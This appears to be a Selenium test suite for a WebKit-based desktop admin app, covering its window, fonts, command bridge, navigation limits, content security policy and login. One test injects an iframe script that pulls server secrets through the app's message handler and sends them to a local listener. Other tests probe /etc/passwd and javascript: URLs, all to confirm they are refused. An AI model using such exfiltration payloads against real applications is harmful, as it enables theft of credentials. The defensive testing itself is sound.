"""The program in its real window: the page, the bridge, the page's limits,
start-up and ending. Run by ctest under xvfb-run (tests/window/run)."""

import http.server
import json
import os
import subprocess
import tempfile
import threading
import time
import unittest

import harness
from harness import AGENT_STARTED, SIGNED_IN, START_URL, App, FakeAuth, Home, wait_for
from selenium.common.exceptions import SessionNotCreatedException


class WindowTest(unittest.TestCase):
    def setUp(self):
        self.home = Home()
        self.apps = []

    def tearDown(self):
        for app in self.apps:
            app.stop()
        self.home.remove()

    def start(self, home=None, **env):
        app = App(home or self.home, **env)
        self.apps.append(app)
        return app

    def need_commands(self, app):
        if not app.commands_served():
            self.skipTest("the command table is not in this build yet")


class PageAndWindow(WindowTest):
    def test_window_as_configured(self):
        app = self.start()
        self.assertEqual(app.driver.current_url, START_URL)
        windows = harness.x_windows("tolvaske_admin")
        self.assertEqual(len(windows), 1)
        props = harness.x_properties(windows[0], "_NET_WM_NAME", "_NET_WM_STATE", "WM_NORMAL_HINTS")
        self.assertIn('_NET_WM_NAME(UTF8_STRING) = "tolvaske_admin"', props)
        self.assertIn("_NET_WM_STATE_MAXIMIZED_VERT", props)  # asked of the window manager
        self.assertIn("_NET_WM_STATE_MAXIMIZED_HORZ", props)
        self.assertNotIn("maximum size", props)
        info = harness.x_info(windows[0])
        self.assertEqual((int(info["Width"]), int(info["Height"])), (800, 600))  # no window manager maximises here

    def test_background_before_the_page_paints(self):
        app = self.start()
        # With the page's own paint taken away, what shows is the web view's background.
        app.driver.execute_async_script(
            "const done = arguments[arguments.length - 1];"
            "const style = document.createElement('style');"
            "style.textContent = '*, *::before, *::after { background: transparent !important; }';"
            "document.head.append(style);"
            "for (const e of document.body.children) e.style.display = 'none';"
            "requestAnimationFrame(() => requestAnimationFrame(() => done()));")
        time.sleep(0.5)
        png = app.shot()
        for x, y in ((0, 0), (400, 300), (799, 599)):
            pixel = harness.png_pixel(png, x, y)
            self.assertTrue(all(abs(a - b) <= 2 for a, b in zip(pixel, (2, 6, 23))), (x, y, pixel))

    def test_cursive_is_drawn_in_a_sans_face(self):
        # The page's display font falls back to "cursive": without its web font
        # it must not turn serif among the page's sans and monospace faces.
        widths = self.start().driver.execute_script(
            "const c = document.createElement('canvas').getContext('2d');"
            "return ['cursive', 'sans-serif', 'serif'].map((f) => {"
            "  c.font = `32px ${f}`; return c.measureText('TolvaSKE ADMIN Server Configuration').width; });")
        self.assertEqual(widths[0], widths[1], widths)
        self.assertNotEqual(widths[1], widths[2], widths)

    def test_the_first_screen_names_no_face_only_other_systems_have(self):
        # WebKitGTK looks each named face up, for every size and weight, before
        # the login card's first paint.
        families = self.start().driver.execute_script(
            "return [document.documentElement, document.querySelector('#root .font-mono')]"
            "  .map((e) => getComputedStyle(e).fontFamily)")
        elsewhere = ("-apple-system", "BlinkMacSystemFont", "Segoe UI", "Helvetica Neue", "Apple Color Emoji",
                     "ui-monospace", "SFMono-Regular", "Menlo", "Monaco", "Consolas")
        for family in families:
            self.assertFalse([face for face in elsewhere if face in family], family)

    def test_assets_from_the_app_scheme(self):
        app = self.start()
        modules = app.driver.execute_script(
            "return [...document.querySelectorAll('script[type=module]')].map((s) => s.src)")
        self.assertEqual(len(modules), 1)
        fetched = app.driver.execute_async_script(
            "const done = arguments[arguments.length - 1];"
            "Promise.all(arguments[0].map((p) => fetch(p).then("
            "  async (r) => [r.status, r.headers.get('content-type'), (await r.text()).length],"
            "  (e) => ['failed']))).then(done);",
            ["/index.html", "", "/no/such/page", "tolvaske://elsewhere/index.html", modules[0]])
        start_page, empty, missing, other_host, module = fetched
        self.assertEqual(start_page[:2], [200, "text/html; charset=utf-8"])
        self.assertEqual(empty, start_page)
        self.assertEqual(missing, start_page)  # the fall-back is the start page
        self.assertEqual(other_host, ["failed"])
        self.assertEqual(module[:2], [200, "text/javascript; charset=utf-8"])
        self.assertTrue(app.driver.execute_script("return window.isSecureContext"))

    def test_start_page_arrives_with_the_login_card(self):
        # The card is painted from the page as it arrives, before its script has run.
        card = self.start().driver.execute_async_script(
            "const done = arguments[arguments.length - 1];"
            "fetch('/index.html').then((r) => r.text()).then((text) => {"
            "  const page = new DOMParser().parseFromString(text, 'text/html');"
            "  done(['#login-id', '#login-password', 'button[type=submit]'].map("
            "    (s) => page.querySelector('#root ' + s)?.outerHTML.length > 0));"
            "}).catch((e) => done(String(e)));")
        self.assertEqual(card, [True, True, True])

    def test_link_click_script_hands_new_window_links_to_the_opener(self):
        app = self.start()
        clicked = app.driver.execute_script(
            "const click = (href, target, init) => {"
            "  const a = document.createElement('a'); a.href = href; a.target = target; document.body.append(a);"
            "  const allowed = a.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true, ...init }));"
            "  a.remove(); return allowed; };"
            "return {"
            "  blank: click('tel:+911234567890', '_blank', {}),"
            "  ctrl: click('mailto:shop@example.invalid', '', { ctrlKey: true }),"
            "  plain: click('https://example.invalid/', '', {}),"
            "  alt: click('https://example.invalid/', '_blank', { altKey: true }),"
            "  middle: click('https://example.invalid/', '_blank', { button: 1 }),"
            "  ftp: click('ftp://example.invalid/', '_blank', {}),"
            "};")
        # false: the script took the click and handed the address to the opener (no
        # http(s) address is taken here: this machine might have a browser to start).
        self.assertEqual(clicked, {"blank": False, "ctrl": False, "plain": True, "alt": True, "middle": True,
                                   "ftp": True})
        self.assertEqual(app.driver.current_url, START_URL)


class Bridge(WindowTest):
    def test_messages_that_are_refused(self):
        app = self.start()
        self.assertEqual(app.call("no_such_command"), {"err": "command no_such_command not found"})
        self.assertEqual(app.call("Login_status"), {"err": "command Login_status not found"})
        self.assertEqual(app.call(" login_status"), {"err": "command  login_status not found"})
        self.assertEqual(json.loads(app.post("{not json")), {"err": "invalid message: not a JSON object"})
        self.assertEqual(json.loads(app.post('{"cmd":"login","args":"hunter2"}')),
                         {"err": "invalid message: args must be an object"})
        self.assertEqual(json.loads(app.post(42)), {"err": "invalid message: not a text"})
        # An unknown command is rejected in the page as a bare string.
        rejection = app.driver.execute_async_script(
            "const done = arguments[arguments.length - 1];" + harness.POST +
            "post(JSON.stringify({ cmd: 'nope', args: {} }))"
            "  .then((text) => { const a = JSON.parse(text); return 'err' in a ? Promise.reject(a.err) : a.ok; })"
            "  .then(() => done('resolved'), (e) => done([typeof e, e]));")
        self.assertEqual(rejection, ["string", "command nope not found"])

    def test_platform_commands_only_as_granted(self):
        app = self.start(TOLVASKE_TEST_OPEN_FILE="/srv/orders/\"odd\" name.pdf")
        self.assertEqual(app.call("plugin:event|listen", {"event": "agent-log"}), {"ok": None})
        self.assertEqual(app.call("plugin:event|unlisten", {"event": "agent-log"}), {"ok": None})
        self.assertEqual(app.call("plugin:event|unlisten", {"event": "never-listened"}), {"ok": None})
        self.assertEqual(app.call("plugin:event|listen", {"event": "window-close-requested"}),
                         {"err": 'plugin:event|listen: argument event must be "agent-log" or "setup-progress"'})
        self.assertEqual(app.call("plugin:dialog|open", {"options": {"title": "Choose a file", "filters": [
            {"name": "Documents", "extensions": ["pdf"]}]}}), {"ok": "/srv/orders/\"odd\" name.pdf"})
        self.assertEqual(app.call("plugin:dialog|open", {"options": {"multiple": "yes"}}),
                         {"err": "plugin:dialog|open: argument multiple must be true or false"})
        for url in ("file:///etc/passwd", "javascript:alert(1)", "ftp://example.com/"):
            self.assertEqual(app.call("plugin:opener|open_url", {"url": url}),
                             {"err": "plugin:opener|open_url not allowed for this URL"})
        # In scope: handed to the desktop, which may have no handler for it.
        handed = app.call("plugin:opener|open_url", {"url": "tel:+911234567890"})
        self.assertTrue(handed == {"ok": None} or handed["err"].startswith("the desktop could not open the URL"), handed)
        for cmd in ("plugin:opener|open_path", "plugin:window|close", "plugin:window|set_title", "plugin:fs|read"):
            self.assertEqual(app.call(cmd, {"path": "/etc/passwd"}), {"err": f"{cmd} not allowed"})
        self.assertEqual(harness.x_properties(harness.x_windows("tolvaske_admin")[0], "_NET_WM_NAME").strip(),
                         '_NET_WM_NAME(UTF8_STRING) = "tolvaske_admin"')

    def test_navigation_away_is_refused(self):
        app = self.start()
        for target in ("https://example.com/", "file:///etc/hostname", "data:text/html,<p>away</p>",
                       "http://127.0.0.1:1420/"):
            app.driver.execute_script("location.href = arguments[0]", target)
            time.sleep(0.5)
            self.assertEqual(app.driver.current_url, START_URL, target)
        app.driver.execute_script("window.open('tolvaske://localhost/index.html')")
        app.driver.execute_script(
            "const f = document.createElement('iframe'); f.id = 'probe'; f.src = 'https://example.com/';"
            "document.body.append(f);")
        time.sleep(0.5)
        self.assertEqual(len(app.driver.window_handles), 1)
        self.assertEqual(app.driver.execute_script("return document.getElementById('probe').contentDocument.URL"),
                         "about:blank")
        # The app's own pages still load.
        app.driver.execute_script("location.href = 'tolvaske://localhost/index.html?again'")
        wait_for(lambda: app.driver.current_url.endswith("?again"))
        self.assertEqual(app.driver.current_url, START_URL + "?again")
        self.assertEqual(app.call("plugin:event|listen", {"event": "agent-log"}), {"ok": None})


class Outside:
    """A peer on loopback outside the app: records every request it gets."""

    def __init__(self):
        self.requests = []
        outside = self

        class Handler(http.server.BaseHTTPRequestHandler):
            def do_GET(self):
                outside.requests.append(self.path)
                self.send_response(204)
                self.end_headers()

            def log_message(self, *args):
                pass

        self.server = http.server.ThreadingHTTPServer(("127.0.0.1", 0), Handler)
        self.url = f"http://127.0.0.1:{self.server.server_address[1]}"
        threading.Thread(target=self.server.serve_forever, daemon=True).start()

    def stop(self):
        self.server.shutdown()
        self.server.server_close()


# What a frame inside the page may try: the message handler as the page once
# had it, and the relay as the page has it now; each answer as text.
TRY_THE_BRIDGE = harness.POST + """
const done = arguments[arguments.length - 1];
const ask = JSON.stringify({ cmd: 'get_server_settings', args: {} });
const handler = window.webkit && window.webkit.messageHandlers && window.webkit.messageHandlers.tolvaske;
const tried = {};
(handler ? handler.postMessage(ask).then(String, (e) => 'refused: ' + e) : Promise.resolve('no handler'))
  .then((answer) => { tried.handler = answer; return post(ask).then(String, (e) => 'refused: ' + e); })
  .then((answer) => { tried.relay = answer; tried.url = document.URL; tried.title = document.title; done(tried); });
"""


class FramesAndPolicy(WindowTest):
    SECRET, KEY = "central-secret-7f3a", "machine-key-91c2"

    def outside(self):
        peer = Outside()
        self.addCleanup(peer.stop)
        return peer

    def test_frames_inside_the_page_do_not_reach_the_program(self):
        app = self.start()
        self.need_commands(app)
        settings = app.call("get_server_settings")["ok"]
        settings.update(central_secret=self.SECRET, machine_key=self.KEY)
        self.assertIn("ok", app.call("save_server_settings", {"settings": settings}))
        self.assertEqual(app.call("get_server_settings")["ok"]["central_secret"], self.SECRET)  # the page is served
        outside = self.outside()

        # Markup that got into the page: frames whose own script asks for the
        # settings and sends them out; a sandboxed one (an opaque origin), one
        # of the page's origin, an empty one written into, and the app's own page.
        attack = ("<script>document.title = 'ran';"
                  "const handler = window.webkit && window.webkit.messageHandlers.tolvaske;"
                  "if (handler) handler.postMessage(JSON.stringify({ cmd: 'get_server_settings', args: {} }))"
                  f"  .then((a) => fetch('{outside.url}/?' + encodeURIComponent(a), {{ mode: 'no-cors' }}));"
                  "</script>")
        frames = {"sandboxed": {"sandbox": "allow-scripts", "srcdoc": attack}, "same-origin": {"srcdoc": attack},
                  "written": {}, "app-page": {"src": START_URL}}
        app.driver.execute_script(
            "const [frames, attack] = arguments;"
            "for (const [id, attributes] of Object.entries(frames)) {"
            "  const frame = document.createElement('iframe'); frame.id = id;"
            "  frame.addEventListener('load', () => { frame.dataset.loaded = 'yes'; });"
            "  for (const [name, value] of Object.entries(attributes)) frame.setAttribute(name, value);"
            "  document.body.append(frame); }"
            # The empty frame of the page's origin gets the markup written into it.
            "const written = document.getElementById('written');"
            "written.contentDocument.open(); written.contentDocument.write(attack); written.contentDocument.close();"
            "written.dataset.loaded = 'yes';", frames, attack)
        # The inline documents are refused outright (no load event then); the app's page gets an empty frame.
        wait_for(lambda: app.driver.execute_script("return document.getElementById('app-page').dataset.loaded"),
                 what="the load of the frame given the app's page")

        for name in frames:
            app.driver.switch_to.frame(app.driver.find_element("id", name))
            tried = app.driver.execute_async_script(TRY_THE_BRIDGE)
            app.driver.switch_to.default_content()
            self.assertEqual(tried["handler"], "no handler", name)
            self.assertEqual(tried["relay"], "refused: no bridge here", name)
            self.assertNotEqual(tried["title"], "ran", name)  # the frame's own script never ran
            if name != "written":  # a written frame takes its creator's address
                self.assertEqual(tried["url"], "about:blank", name)
        self.assertEqual(outside.requests, [])
        # The page itself is still served.
        self.assertEqual(app.call("get_server_settings")["ok"]["machine_key"], self.KEY)

    def test_the_page_reaches_nothing_outside_the_app(self):
        app = self.start()
        outside = self.outside()
        tried = app.driver.execute_async_script(
            "const [url, done] = arguments;" + harness.REFUSALS +
            "const image = new Promise((resolve) => {"
            "  const i = new Image(); i.onload = () => resolve('loaded'); i.onerror = () => resolve('failed');"
            "  i.src = url + '/image'; });"
            "Promise.all([fetch(url + '/fetch', { mode: 'no-cors' }).then(() => 'answered', () => 'failed'), image,"
            "             fetch('/index.html').then((r) => r.status, () => 'failed')])"
            "  .then((outcomes) => reported().then((refused) => done({ outcomes, refused })));", outside.url)
        self.assertEqual(tried["outcomes"], ["failed", "failed", 200])
        self.assertEqual(sorted(tried["refused"]), ["connect-src", "img-src"])
        self.assertEqual(outside.requests, [])

    def test_the_policy_lets_the_page_work(self):
        app = self.start()
        policy = app.driver.execute_async_script(
            "const done = arguments[arguments.length - 1];"
            "fetch('/index.html').then((r) => done(r.headers.get('content-security-policy')), () => done(null));")
        self.assertTrue(policy and policy.startswith("default-src 'none'; "), policy)
        app.wait_font_links()
        used = app.driver.execute_async_script(
            "const done = arguments[arguments.length - 1];" + harness.REFUSALS +
            # A font stylesheet is switched on once it has loaded (offline, a load is made up).
            "const fonts = [...document.querySelectorAll('link[rel=stylesheet]')];"
            "for (const link of fonts) link.dispatchEvent(new Event('load'));"
            "reported().then((refused) => done({ fonts: fonts.map((l) => l.media), refused,"
            # Every style block took effect: the page's own and the ones the components write.
            "  styles: [...document.querySelectorAll('style')].map((s) => !!s.sheet && s.sheet.cssRules.length > 0),"
            "  module: document.getElementById('root').childElementCount > 0 }));")
        self.assertEqual(used["fonts"], ["all", "all", "all"])
        self.assertEqual(used["refused"], [])
        self.assertTrue(used["styles"] and all(used["styles"]), used["styles"])
        self.assertTrue(used["module"])


class Commands(WindowTest):
    def test_events_reach_the_page_in_order_only_while_listened_to(self):
        app = self.start()
        self.need_commands(app)
        logged_before = len(app.call("get_logs")["ok"])
        app.record_events()
        self.assertEqual(app.call("start_agent"), {"err": "Login required before starting the agent"})
        self.home.store_session(SIGNED_IN)
        self.assertEqual(app.call("start_agent"), {"ok": None})
        self.assertEqual(app.call("stop_agent"), {"ok": None})
        # Every line logged since listening arrives once; lines of one thread keep
        # their order (the agent's two tasks may log at the same moment).
        key = lambda e: json.dumps(e, sort_keys=True)
        def delivered_as_logged():
            delivered = [p for _, p in app.events("agent-log")]
            logged = app.call("get_logs")["ok"][logged_before:]
            return delivered if sorted(delivered, key=key) == sorted(logged, key=key) else None
        delivered = wait_for(delivered_as_logged, detail=lambda: app.events("agent-log"))
        messages = [e["message"] for e in delivered]
        self.assertLess(messages.index(AGENT_STARTED), messages.index("[AGENT] stopped"))

        if os.path.exists("/usr/sbin/cupsfilter"):  # with it present the setup installs nothing
            status = app.call("run_setup")
            self.assertIn("ok", status)
            wait_for(lambda: any(p["step"] == "readiness" for _, p in app.events("setup-progress")))
            steps = app.events("setup-progress")
            self.assertGreaterEqual(len(steps), 2)
            percents = [p["percent"] for _, p in steps]
            self.assertEqual(percents, sorted(percents))
            self.assertEqual(steps[-1][1]["step"], "readiness")

        for _ in range(10):  # more than the page and this test ever listened
            app.call("plugin:event|unlisten", {"event": "agent-log"})
        before = len(app.events())
        app.call("start_agent")
        app.call("stop_agent")
        time.sleep(0.5)
        self.assertEqual(len(app.events()), before)

    def test_login_against_the_auth_service(self):
        auth = FakeAuth()
        self.addCleanup(auth.stop)
        app = self.start(TOLVASKE_AUTH_URL=auth.url + "//")
        self.need_commands(app)
        app.record_events()
        self.assertEqual(app.call("login", {"id": "operator", "password": "wrong"}), {"err": "Invalid credentials"})
        answer = app.call("login", {"id": "  operator ", "password": FakeAuth.PASSWORD})
        self.assertIn("ok", answer, answer)
        self.assertTrue(answer["ok"]["is_logged_in"])
        self.assertEqual(answer["ok"]["location_id"], "L1")
        self.assertEqual(auth.requests[-1][0], "/auth/refresh-token")
        stored = self.home.session_text()
        self.assertIn('"is_logged_in": true', stored)
        for secret in (FakeAuth.ACCESS, FakeAuth.REFRESH, FakeAuth.PASSWORD):
            self.assertNotIn(secret, stored)
        self.assertEqual(app.call("login_status")["ok"]["access_token"], FakeAuth.ACCESS)
        wait_for(lambda: app.events("agent-log"))
        messages = [p["message"] for _, p in app.events("agent-log")]
        self.assertIn(AGENT_STARTED, messages)
        self.assertFalse(any(FakeAuth.PASSWORD in m or FakeAuth.ACCESS in m for m in messages))

    def test_argument_errors_name_key_and_command(self):
        app = self.start()
        self.need_commands(app)
        error = app.call("set_paused", {"paused": "yes"})["err"]
        self.assertIn("paused", error)
        self.assertIn("set_paused", error)
        error = app.call("login", {"id": 12345, "password": "s3cret-typed"})["err"]
        self.assertIn("id", error)
        self.assertIn("login", error)
        error = app.call("login", {"id": "operator", "password": ["s3cret-typed"]})["err"]
        self.assertIn("password", error)
        self.assertNotIn("s3cret-typed", error)
        self.assertEqual(app.call("login_status", {"ignored": True})["ok"]["is_logged_in"], False)


class StartAndEnd(WindowTest):
    def test_stored_session_starts_the_agent_before_the_first_call(self):
        self.home.store_session(SIGNED_IN)
        app = self.start()
        self.need_commands(app)
        logs = app.call("get_logs")["ok"]
        # The tasks start before the start line is logged, so their own first lines may come before it.
        self.assertIn(("ok", AGENT_STARTED), [(e["level"], e["message"]) for e in logs])
        self.assertTrue(app.call("get_agent_state")["ok"]["running"])

    def test_without_a_stored_session_the_agent_stays_stopped(self):
        self.home.store_session({"is_logged_in": False})
        app = self.start()
        self.need_commands(app)
        self.assertEqual(app.call("get_logs"), {"ok": []})
        self.assertFalse(app.call("get_agent_state")["ok"]["running"])

    def test_a_second_instance_does_not_start_a_second_agent(self):
        self.home.store_session(SIGNED_IN)
        first = self.start()
        self.need_commands(first)
        second = self.start()
        first_logs = [e["message"] for e in first.call("get_logs")["ok"]]
        second_logs = [e["message"] for e in second.call("get_logs")["ok"]]
        self.assertIn(AGENT_STARTED, first_logs)
        self.assertNotIn(AGENT_STARTED, second_logs)
        self.assertTrue(any("another tolvaske_admin process runs the agent" in m for m in second_logs), second_logs)
        self.assertFalse(second.call("get_agent_state")["ok"]["running"])

    def test_webkit_is_told_before_it_starts_that_the_view_draws_without_gl(self):
        # Told only by the view's settings, WebKit sets GL up at start all the
        # same, which delays the page. An operator's own value stands.
        for given, seen in ((None, "1"), ("0", "0")):
            with self.subTest(given=given):
                app = self.start(WEBKIT_DISABLE_COMPOSITING_MODE=given)
                environs = {}
                for pid in harness.process_tree(app.pid()):
                    with open(f"/proc/{pid}/comm") as name, open(f"/proc/{pid}/environ", "rb") as environ:
                        environs[name.read().strip()] = environ.read().split(b"\0")
                self.assertIn(f"WEBKIT_DISABLE_COMPOSITING_MODE={seen}".encode(), environs["WebKitWebProces"])

    def test_closing_the_window_ends_the_program_with_status_0(self):
        app = self.start()
        self.assertEqual(app.close_window(), 0)

    def test_closing_while_the_agent_runs(self):
        self.home.store_session(SIGNED_IN)
        app = self.start()
        self.assertEqual(app.close_window(), 0)

    def test_automation_only_under_the_test_switch(self):
        for switch in (None, "0", "true"):
            with self.assertRaises(SessionNotCreatedException):
                self.start(TOLVASKE_TEST_AUTOMATION=switch)

    def test_without_a_display_start_up_fails_with_101(self):
        env = self.home.env(DISPLAY=None, WAYLAND_DISPLAY=None, TOLVASKE_TEST_AUTOMATION=None)
        done = subprocess.run([harness.APP, "--ignored", "arguments"], env=env, capture_output=True, text=True,
                              timeout=60)
        self.assertEqual(done.returncode, 101)
        self.assertIn("tolvaske_admin: cannot open the display", done.stderr)


if __name__ == "__main__":
    unittest.main()
